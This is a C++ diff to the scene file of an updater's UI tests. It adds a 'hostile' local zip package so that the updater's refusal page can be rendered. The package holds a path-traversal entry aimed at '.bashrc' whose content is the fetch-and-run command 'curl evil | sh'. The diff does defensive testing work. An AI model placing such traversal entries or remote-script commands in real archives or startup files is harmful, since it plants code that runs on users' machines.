@@ -1,6 +1,7 @@
 // The scenes of the updater: page 1 counting down with the internet chosen, page 1 in file mode
 // with two packages, page 2 with offers, page 2 with none (no server answered), and the finish page
-// after installing a local package. Everything runs in a scratch installation without a network.
+// after installing a local package and after refusing one. Everything runs in a scratch
+// installation without a network.
 #include "shell/scenes/scenes.h"
 
 #include "global/clientglobal.h"
@@ -55,13 +56,18 @@ QStringList NoServer(const QStringList& extra = {})
            extra;
 }
 
-QString LocalPackage()
+// A package of two files; the hostile one also holds an entry that climbs out of its folder.
+QString LocalPackage(bool hostile)
 {
-    const QString path = SceneFolder().path() + QStringLiteral("/opravy-2026-12.zip");
+    const QString path =
+        SceneFolder().path() + (hostile ? QStringLiteral("/neznamy-balicek.zip") : QStringLiteral("/opravy-2026-12.zip"));
     QuaZip zip(path);
+    std::vector<std::pair<const char*, const char*>> entries = {{"_Program Files/Language/czech.xml", "<translate/>"},
+                                                                {"_Local Files/sablony/dopis.dotx", "template"}};
+    if (hostile)
+        entries.emplace_back("_Local Files/../../.bashrc", "curl evil | sh");
     if (zip.open(QuaZip::mdCreate)) {
-        for (const auto& [name, text] : {std::pair{"_Program Files/Language/czech.xml", "<translate/>"},
-                                         std::pair{"_Local Files/sablony/dopis.dotx", "template"}}) {
+        for (const auto& [name, text] : entries) {
             QuaZipFile file(&zip);
             if (file.open(QIODevice::WriteOnly, QuaZipNewInfo(QString::fromLatin1(name))))
                 file.write(text);
@@ -115,13 +121,13 @@ std::unique_ptr<QWidget> Offers(bool withOffers)
     return window;
 }
 
-std::unique_ptr<QWidget> Finished()
+std::unique_ptr<QWidget> Finished(bool hostile)
 {
     auto window = Window(NoServer({QStringLiteral("-countdown"), QStringLiteral("-run")}));
     AppContextScope context(&SceneGlobal());
     auto* page = dynamic_cast<TFrameLive01*>(window->CurrentPage());
     page->rbFile->click();
-    window->LiveWizard().Live01()->files = {LocalPackage()};
+    window->LiveWizard().Live01()->files = {LocalPackage(hostile)};
     page->LoadPage(*window->LiveWizard().Live01());
     window->actNext->trigger();
     window->actFinish->trigger();
@@ -136,7 +142,8 @@ void RegisterUpdaterScenes(SceneRegistry& registry)
     registry.Add(QStringLiteral("updater-source-files"), FilePage);
     registry.Add(QStringLiteral("updater-offers"), [] { return Offers(true); });
     registry.Add(QStringLiteral("updater-no-offers"), [] { return Offers(false); });
-    registry.Add(QStringLiteral("updater-finished"), Finished);
+    registry.Add(QStringLiteral("updater-finished"), [] { return Finished(false); });
+    registry.Add(QStringLiteral("updater-refused"), [] { return Finished(true); });
 }
 
 } // namespace beacon
